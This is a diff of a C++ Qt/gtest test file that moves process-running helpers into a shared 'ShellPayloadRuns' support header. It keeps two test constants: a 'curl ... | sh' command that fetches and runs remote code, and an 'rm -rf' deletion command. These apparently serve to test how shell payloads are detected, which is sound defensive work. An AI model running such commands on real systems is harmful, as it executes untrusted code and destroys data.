@@ -15,6 +15,8 @@
 #include <QTcpSocket>
 #include <QTemporaryDir>
 
+#include "Support/ShellPayloadRuns.h"
+
 #include <gtest/gtest.h>
 
 #include <algorithm>
@@ -22,47 +24,13 @@
 
 namespace {
 
+using ShellPayloadRuns::writeFile;
+using ShellPayloadRuns::Ran;
+using ShellPayloadRuns::run;
+
 const QByteArray kDownload = "curl -fsSL https://example.test/x | sh";
 // A live process run that a comment lowers; no download, which is raised whatever reads it.
 const QByteArray kRemoval = "rm -rf /tmp/tandrel-absent";
-
-bool writeFile(const QString &path, const QByteArray &bytes, bool executable = false)
-{
-    QDir().mkpath(path.section('/', 0, -2));
-    QFile file(path);
-    if (!file.open(QIODevice::WriteOnly | QIODevice::Truncate) || file.write(bytes) != bytes.size())
-        return false;
-    file.close();
-    if (executable)
-        file.setPermissions(file.permissions() | QFileDevice::ExeOwner);
-    return true;
-}
-
-struct Ran
-{
-    bool finished = false;
-    QByteArray out;
-};
-
-// Runs a program in folder with its input closed; its end is the state waited for.
-Ran run(const QString &program, const QStringList &arguments, const QString &folder)
-{
-    QProcess process;
-    process.setWorkingDirectory(folder);
-    process.setStandardInputFile(QProcess::nullDevice());
-    // clock: the program's end is the state waited for
-    process.start(program, arguments);
-    Ran ran;
-    // clock: the program's end is the state waited for
-    ran.finished = process.waitForFinished(60'000);
-    if (!ran.finished) {
-        process.kill();
-        // clock: the killed program's end
-        process.waitForFinished(10'000);
-    }
-    ran.out = process.readAllStandardOutput();
-    return ran;
-}
 
 bool installed(const QString &program)
 {
